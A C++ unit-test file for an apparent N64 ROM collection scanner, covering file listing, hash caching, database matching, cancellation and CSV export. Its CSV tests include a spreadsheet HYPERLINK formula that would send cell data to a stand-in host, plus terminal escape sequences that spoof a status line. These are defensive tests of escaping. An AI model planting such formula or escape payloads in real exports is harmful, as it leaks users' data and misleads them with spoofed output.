// The Collection's scan: which files it lists, what each row holds for
// each kind of file, the cache that spares a second scan every read, the
// databases' names, a file that cannot be read, Cancel, and the CSV the
// table is exported as.

#include "core/collection/CollectionFiles.h"
#include "texts/FailureTexts.h"
#include "core/collection/CollectionScan.h"
#include "core/collection/CsvTable.h"
#include "core/files/FileError.h"
#include "core/hashes/KnownHashes.h"
#include "core/plaintext/Utf8Text.h"
#include "core/text/RunRecords.h"

#include "../common/OtherUser.h"
#include "ScanRun.h"
#include "TempDir.h"
#include "testkit/ArchiveBytes.h"
#include "testkit/CartridgeBytes.h"

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <map>
#include <sys/stat.h>
#include <thread>
#include <unistd.h>

namespace {

using core::ByteOrder;
using core::CollectionRow;
using core::RowStage;
namespace fs = std::filesystem;

// A bootable 6102 image in the given order; seed makes each one's bytes its own.
std::string Image(ByteOrder order, unsigned seed = 0, std::size_t size = 2u << 20)
{
    // The seed goes into the padding and the last byte, so images with different seeds get
    // different hashes. Both are cut to one byte, so seeds 256 apart would give the same image.
    testbytes::Bytes image = testbytes::Bootable6102Image("COLLECTION TEST     ", "NCWE");
    // The padding starts where the bootable part ends: seed 3 fills with 0x5D, seed 99 with 0xBD.
    // A size shorter than the bootable part would cut it off instead.
    image.resize(size, static_cast<unsigned char>(0x5A + seed));
    image[size - 1] = static_cast<unsigned char>(seed);
    // The reordering comes last, so the seed's bytes are placed in the big-endian image first and
    // then moved along with the rest.
    const testbytes::Bytes stored = testbytes::InOrder(image, order);
    return std::string(stored.begin(), stored.end());
}

std::vector<CollectionRow> Scan(const std::string& directory, bool subdirectories = false,
                                core::HashCache* cache = nullptr, std::shared_ptr<const core::DumpIndex> index = {})
{
    return RunScan({{directory, subdirectories}}, cache, std::move(index)).rows;
}

// Keyed by the row's name alone: of two rows with the same name the later one would win, so the
// tests compare the size of the map or use distinct names.
std::map<std::string, CollectionRow> ByName(const std::vector<CollectionRow>& rows)
{
    std::map<std::string, CollectionRow> named;
    for (const CollectionRow& row : rows)
        named[row.name] = row;
    return named;
}

// What a cache keeps is only what was read before the file's last change
// could have gone unseen (see StampSettled): the files' times lie behind us.
void LetTheClockMoveOn() { std::this_thread::sleep_for(std::chrono::milliseconds(30)); }

core::DumpHashes HashesOfFile(const std::string& path, ByteOrder order)
{
    // The result is dereferenced unchecked, so the path must be a readable file that can be hashed
    // in the given order.
    return core::HashesOf(nullptr, path, order)->hashes;
}

// Of the hashes just the MD5 is filled in, together with the size. A lookup that finds this entry
// has to manage with those two.
core::DumpEntry EntryFor(const std::string& name, core::DumpStatus status, const core::FormHashes& hashes,
                         std::uint64_t size)
{
    core::DumpEntry entry;
    entry.name = name;
    entry.status = status;
    entry.size = size;
    entry.md5 = hashes.md5;
    return entry;
}

TEST(CollectionFiles, TheDirectorysFilesFirstThenEachSubdirectoryDepthFirstEachPlaceOnce)
{
    TempDir dir;
    for (const char* name :
         {"b.z64", "A.v64", ".hidden.z64", "sub/x.z64", "sub/deeper/y.z64", "Alpha/z.bin", ".hid/w.z64"}) {
        fs::create_directories(fs::path(dir.Path(name)).parent_path());
        dir.Write(name, "bytes");
    }
    fs::create_directory_symlink(dir.Path(""), dir.Path("sub/up"));     // a cycle
    fs::create_directory_symlink(dir.Path("sub"), dir.Path("sublink")); // sub a second time
    fs::create_symlink(dir.Path("b.z64"), dir.Path("c-link.z64"));      // a link to a file is a file

    EXPECT_EQ(core::ListCollectionFiles(dir.Path(""), false).names,
              (std::vector<std::string>{"A.v64", "b.z64", "c-link.z64"}));
    const core::CollectionFiles all = core::ListCollectionFiles(dir.Path(""), true);
    EXPECT_EQ(all.names, (std::vector<std::string>{"A.v64", "b.z64", "c-link.z64", "Alpha/z.bin", "sub/x.z64",
                                                   "sub/deeper/y.z64"}));
    EXPECT_TRUE(all.skipped.empty()) << "a place listed once already is no folder skipped";
    const core::CollectionFiles missing = core::ListCollectionFiles(dir.Path("missing"), true);
    EXPECT_TRUE(missing.names.empty());
    EXPECT_EQ(missing.skipped, (std::vector<core::SkippedFolder>{{"", core::FileCause::NotFound, ENOENT}}));
}

// Every folder whose files are left out is named with its cause, the rest
// listed all the same: one the user may not open, at any depth, and the
// directory itself. Root may open any, so the listing runs without that
// power (in a child).
TEST(CollectionFiles, EveryFolderThatCannotBeReadIsNamedAsSkipped)
{
    TempDir dir;
    for (const char* name : {"a.z64", "open/b.z64", "open/locked/c.z64", "locked/d.z64", "locked/under/e.z64"}) {
        fs::create_directories(fs::path(dir.Path(name)).parent_path());
        dir.Write(name, "bytes");
    }
    for (const char* locked : {"open/locked", "locked"})
        ASSERT_EQ(::chmod(dir.Path(locked).c_str(), 0), 0);
    const auto check = [&] {
        const core::CollectionFiles all = core::ListCollectionFiles(dir.Path(""), true);
        const core::CollectionFiles top = core::ListCollectionFiles(dir.Path("locked"), false);
        const core::CollectionFiles flat = core::ListCollectionFiles(dir.Path(""), false);
        const bool right =
            all.names == std::vector<std::string>{"a.z64", "open/b.z64"}
            && all.skipped
                   == std::vector<core::SkippedFolder>{{"locked", core::FileCause::AccessDenied, EACCES},
                                                       {"open/locked", core::FileCause::AccessDenied, EACCES}}
            && top.names.empty()
            && top.skipped == std::vector<core::SkippedFolder>{{"", core::FileCause::AccessDenied, EACCES}}
            && flat.skipped.empty();
        return right ? 0 : 1;
    };
    const int result = ::geteuid() != 0 ? check() : testusers::WithoutCapability(CAP_DAC_OVERRIDE, [&] {
        return testusers::DropCapability(CAP_DAC_READ_SEARCH) ? check() : 2;
    });
    for (const char* locked : {"open/locked", "locked"})
        ::chmod(dir.Path(locked).c_str(), 0755);
    EXPECT_EQ(result, 0);
}

TEST(CollectionScan, EveryKindOfFileGetsItsRow)
{
    TempDir dir;
    dir.Write("big.z64", Image(ByteOrder::BigEndian, 1));
    dir.Write("swapped.z64", Image(ByteOrder::ByteSwapped, 2)); // its name says another order
    dir.Write("little.n64", Image(ByteOrder::LittleEndian, 3));
    std::string unknownFirstWord = Image(ByteOrder::BigEndian, 4);
    unknownFirstWord.replace(0, 4, std::string(4, '\0')); // told by its boot code
    dir.Write("damaged.z64", unknownFirstWord);
    dir.Write("packed.zip", testarchive::Packed(testarchive::Packing::ZipDeflate, {{"notes.txt", "no image"}}));
    dir.Write("notes.txt", "a text, no image");
    dir.Write("empty.z64", "");

    const auto rows = ByName(Scan(dir.Path("")));
    ASSERT_EQ(rows.size(), 7u);
    for (const auto& [name, row] : rows) {
        SCOPED_TRACE(name);
        EXPECT_EQ(row.stage, RowStage::Done);
        EXPECT_FALSE(row.failure);
        ASSERT_TRUE(row.facts);
        const bool image = name == "big.z64" || name == "swapped.z64" || name == "little.n64" || name == "damaged.z64";
        EXPECT_EQ(core::IsDumpImage(*row.facts), image);
        // Only images are read whole and looked up; an unknown one is in no database.
        EXPECT_EQ(row.hashes.has_value(), image);
        EXPECT_EQ(row.identity.has_value(), image);
        if (image) {
            EXPECT_EQ(row.identity->status, std::nullopt);
        }
    }
    EXPECT_EQ(rows.at("swapped.z64").facts->order, ByteOrder::ByteSwapped);
    EXPECT_EQ(rows.at("swapped.z64").facts->nameSays, ByteOrder::BigEndian);
    EXPECT_EQ(rows.at("damaged.z64").facts->orderFrom, core::OrderFrom::BootCode);
    EXPECT_EQ(rows.at("packed.zip").facts->archive, core::ArchiveKind::Zip);
    EXPECT_TRUE(rows.at("packed.zip").noImage); // a row of its own, saying so
    // Every order is hashed as its big-endian form: the three images that
    // differ only in their order and last bytes each have their own MD5, and
    // the big-endian one's is its file's.
    EXPECT_EQ(rows.at("big.z64").hashes->bigEndian, HashesOfFile(dir.Path("big.z64"), ByteOrder::BigEndian).bigEndian);
    EXPECT_NE(rows.at("swapped.z64").hashes->bigEndian.md5, rows.at("big.z64").hashes->bigEndian.md5);
    EXPECT_EQ(rows.at("big.z64").hashes->size, 2u << 20);
}

TEST(CollectionScan, ASecondScanReadsNoImageAndAChangedOneIsReadAgain)
{
    TempDir dir;
    for (unsigned i = 0; i < 6; ++i)
        dir.Write("game" + std::to_string(i) + ".z64", Image(ByteOrder::BigEndian, i));
    LetTheClockMoveOn();
    core::HashCache cache(dir.Path("cache/hashes.sqlite"));

    const auto first = Scan(dir.Path(""), false, &cache);
    for (const CollectionRow& row : first)
        EXPECT_FALSE(row.hashesFromCache) << row.name;
    const auto second = Scan(dir.Path(""), false, &cache);
    ASSERT_EQ(second.size(), first.size());
    for (std::size_t i = 0; i < second.size(); ++i) {
        EXPECT_TRUE(second[i].hashesFromCache) << second[i].name;
        EXPECT_EQ(second[i].hashes, first[i].hashes) << second[i].name;
    }
    const auto progress = RunScan({{dir.Path(""), false}}, &cache).progress;
    EXPECT_EQ(progress.hashed, 6u);
    EXPECT_EQ(progress.fromCache, 6u);

    // Another program writes one image anew, of the same size.
    dir.Write("game3.z64", Image(ByteOrder::BigEndian, 99));
    LetTheClockMoveOn();
    const auto third = ByName(Scan(dir.Path(""), false, &cache));
    EXPECT_FALSE(third.at("game3.z64").hashesFromCache);
    EXPECT_NE(third.at("game3.z64").hashes, ByName(first).at("game3.z64").hashes);
    EXPECT_TRUE(third.at("game2.z64").hashesFromCache);
}

TEST(CollectionScan, TheDatabasesNameAndStatusComeFromTheBestMatchInEitherForm)
{
    TempDir dir;
    dir.Write("bad.z64", Image(ByteOrder::BigEndian, 1));
    dir.Write("good.v64", Image(ByteOrder::ByteSwapped, 2));
    dir.Write("unknown.z64", Image(ByteOrder::BigEndian, 3));
    const core::DumpHashes bad = HashesOfFile(dir.Path("bad.z64"), ByteOrder::BigEndian);
    const core::DumpHashes good = HashesOfFile(dir.Path("good.v64"), ByteOrder::ByteSwapped);

    auto index = std::make_shared<core::DumpIndex>();
    core::DumpDatabase ini;
    ini.info.kind = core::DatabaseKind::MupenIni;
    ini.entries.push_back(EntryFor("Collection Test (U) [b1]", core::DumpStatus::BadDump, bad.bigEndian, bad.size));
    index->Add(std::move(ini));
    // A ByteSwapped DAT lists the .v64 form's hashes.
    core::DumpDatabase dat;
    dat.info.kind = core::DatabaseKind::LogiqxDat;
    dat.info.form = core::DumpForm::ByteSwapped;
    dat.entries.push_back(
        EntryFor("Collection Test (USA)", core::DumpStatus::VerifiedGood, good.byteSwapped, good.size));
    index->Add(std::move(dat));

    const auto rows = ByName(Scan(dir.Path(""), false, nullptr, index));
    EXPECT_EQ(rows.at("bad.z64").identity, (core::DumpIdentity{core::DumpStatus::BadDump, "Collection Test (U) [b1]"}));
    EXPECT_EQ(rows.at("good.v64").identity,
              (core::DumpIdentity{core::DumpStatus::VerifiedGood, "Collection Test (USA)"}));
    EXPECT_EQ(rows.at("unknown.z64").identity, core::DumpIdentity{});
    // Without any database nothing matches, and the rows say so.
    EXPECT_EQ(ByName(Scan(dir.Path(""))).at("bad.z64").identity, core::DumpIdentity{});
}

TEST(CollectionScan, AFileThatCannotBeReadIsARowWithItsReasonAndTheOthersAreRead)
{
    TempDir dir;
    dir.Write("a.z64", Image(ByteOrder::BigEndian, 1));
    const std::string locked = dir.Write("locked.z64", Image(ByteOrder::BigEndian, 2));
    dir.Write("z.z64", Image(ByteOrder::BigEndian, 3));
    ASSERT_EQ(::chmod(locked.c_str(), 0), 0);
    // Root reads any file; the scan runs in a child that may not.
    const auto scanUnprivileged = [&] {
        if (::geteuid() == 0
            && !(testusers::DropCapability(CAP_DAC_OVERRIDE) && testusers::DropCapability(CAP_DAC_READ_SEARCH)))
            return 3;
        const auto rows = ByName(Scan(dir.Path("")));
        const CollectionRow& row = rows.at("locked.z64");
        if (row.stage != RowStage::Done || texts::FailureCause(row.failure) != QStringLiteral("Access denied.")
            || row.facts || row.hashes)
            return 1;
        return rows.at("a.z64").hashes && rows.at("z.z64").hashes ? 0 : 2;
    };
    const pid_t child = ::fork();
    if (child == 0)
        ::_exit(scanUnprivileged());
    EXPECT_EQ(testusers::Finished(child), 0) << "1: the row is wrong, 2: the other files were not read, 3: no child";
}

TEST(CollectionScan, ChangesHandEachRowOnAsItChangesAndCancelLeavesTheRest)
{
    TempDir dir;
    constexpr unsigned Files = 40;
    for (unsigned i = 0; i < Files; ++i)
        dir.Write("game" + std::to_string(100 + i) + ".z64", Image(ByteOrder::BigEndian, i, 4u << 20));

    std::atomic<int> told{0};
    core::CollectionScan::Settings settings;
    settings.folders = {{dir.Path(""), false}};
    settings.workers = 1;
    settings.changed = [&] { ++told; };
    core::CollectionScan scan(std::move(settings));
    // Taken as a window takes them: each row's newest state, until the first hash.
    std::vector<CollectionRow> rows;
    core::CollectionScan::Progress progress;
    while (progress.hashed == 0 && !progress.finished) {
        auto batch = scan.Changes();
        progress = batch.progress;
        if (progress.listed)
            rows.resize(progress.files);
        for (auto& [index, row] : batch.rows)
            rows[index] = std::move(row);
        std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
    scan.Cancel();
    scan.Wait();
    auto last = scan.Changes();
    for (auto& [index, row] : last.rows)
        rows[index] = std::move(row);
    EXPECT_TRUE(last.progress.finished);
    EXPECT_TRUE(last.progress.cancelled);
    EXPECT_GT(told.load(), 0);
    EXPECT_TRUE(scan.Changes().rows.empty()); // nothing changed since

    ASSERT_EQ(rows.size(), Files);
    unsigned done = 0;
    for (const CollectionRow& row : rows) {
        // What the table holds is what the scan holds, row by row.
        const CollectionRow& held = scan.Rows()[static_cast<std::size_t>(&row - rows.data())];
        EXPECT_EQ(row.stage, held.stage) << row.name;
        EXPECT_EQ(row.hashes, held.hashes) << row.name;
        EXPECT_TRUE(row.stage == RowStage::Done || row.stage == RowStage::Left) << row.name;
        EXPECT_EQ(row.stage == RowStage::Done, row.hashes.has_value()) << row.name;
        done += row.stage == RowStage::Done;
    }
    EXPECT_GE(done, 1u);
    EXPECT_LT(done, Files); // it stopped long before the last image
    EXPECT_EQ(last.progress.hashed, done);
}

TEST(Csv, ACellThatWouldBreakTheRecordIsQuoted)
{
    const std::pair<std::vector<std::string>, std::string> cases[] = {
        {{"plain", "cells", ""}, "plain,cells,"},
        {{"a, b"}, "\"a, b\""},
        {{"say \"hi\""}, "\"say \"\"hi\"\"\""},
        {{"two\nlines", "cr\rhere"}, "two\\x0Alines,cr\\x0Dhere"}, // escaped: a record stays one line
        {{"\"", ","}, "\"\"\"\",\",\""},
        {{"a; b"}, "\"a; b\""}, // parted there by some spreadsheets
        {{"—", "日本"}, "—,日本"},
        {{}, ""},
    };
    for (const auto& [cells, record] : cases)
        EXPECT_EQ(core::CsvRecord(cells), record);
}

// What a spreadsheet would take for a formula is text, and the file is
// UTF-8 whatever a name's bytes: both as the JSON and OWASP have it.
TEST(Csv, NoCellIsAFormulaAndTheTextIsUtf8)
{
    const std::pair<std::vector<std::string>, std::string> cases[] = {
        {{"=HYPERLINK(\"http://x/\"&M2)"}, "\"'=HYPERLINK(\"\"http://x/\"\"&M2)\""},
        {{"+1", "-1.z64", "@SUM(A1)"}, "'+1,'-1.z64,'@SUM(A1)"},
        {{"\tcmd", "\rcmd"}, "'\\x09cmd,'\\x0Dcmd"},
        {{"a=b", " =1", "'quoted"}, "a=b, =1,'quoted"}, // only a first character counts
        {{"caf\xe9.z64", "\xff\xfe name"}, "caf\xEF\xBF\xBD.z64,\xEF\xBF\xBD\xEF\xBF\xBD name"},
        {{"\xe9=x", "=\xe9"}, "\xEF\xBF\xBD=x,'=\xEF\xBF\xBD"},
    };
    for (const auto& [cells, record] : cases)
        EXPECT_EQ(core::CsvRecord(cells), record);
}

// Names that would drive a terminal (set its title, clear it, move the
// cursor) or split a record: every CSV and TSV cell shows them as the
// plain text outputs do, each control character as \xNN, each C1 control
// as \uNNNN, and a formula start keeps its '.
TEST(Csv, ControlCharactersAreShownAsThePlainTextShowsThem)
{
    const std::pair<std::string, std::string> names[] = {
        {"\x1B]0;pwn\x07.z64", "\\x1B]0;pwn\\x07.z64"},
        {"\x1B[2J\x1B[HStatus: verified good dump", "\\x1B[2J\\x1B[HStatus: verified good dump"},
        {"bell\x07", "bell\\x07"},
        {"car\rriage", "car\\x0Driage"},
        {"line\nfeed", "line\\x0Afeed"},
        {"tab\tbed", "tab\\x09bed"},
        {"del\x7F", "del\\x7F"},
        {"next\xC2\x85line", "next\\u0085line"},
        {"csi\xC2\x9B"
         "31m",
         "csi\\u009B31m"},
        {"back\\slash", "back\\slash"},
    };
    for (const auto& [name, shown] : names) {
        EXPECT_EQ(core::PrintableText(name), shown) << shown;
        EXPECT_EQ(core::CsvRecord({name, "x"}),
                  (shown.find(';') == std::string::npos ? shown : '"' + shown + '"') + ",x")
            << shown;
        EXPECT_EQ(core::TsvRecord({name, "x"}), shown + "\tx") << shown;
    }
    // A formula start, then a control character: the ' first, then the escape.
    EXPECT_EQ(core::CsvRecord({"=\x1B[31m", "\t=1", "@\xC2\x9B"}), "'=\\x1B[31m,'\\x09=1,'@\\u009B");
}

TEST(Csv, AnExportIsWrittenWholeInPlaceOfAnEarlierOne)
{
    TempDir dir;
    const std::string path = dir.Write("table.csv", "an earlier export");
    core::WriteCsvFile(path, {{"File", "Status"}, {"a,b.z64", "bad dump"}});
    EXPECT_EQ(testkit::ReadFile(path), "File,Status\r\n\"a,b.z64\",bad dump\r\n");

    try {
        core::WriteCsvFile(dir.Path("nowhere/table.csv"), {{"x"}});
        FAIL() << "written into a directory that is not there";
    } catch (const core::FileError& error) {
        EXPECT_EQ(error.cause(), core::FileCause::PathNotFound);
        EXPECT_EQ(error.fileName(), dir.Path("nowhere/table.csv"));
    }
    EXPECT_FALSE(fs::exists(dir.Path("nowhere")));
}

} // namespace
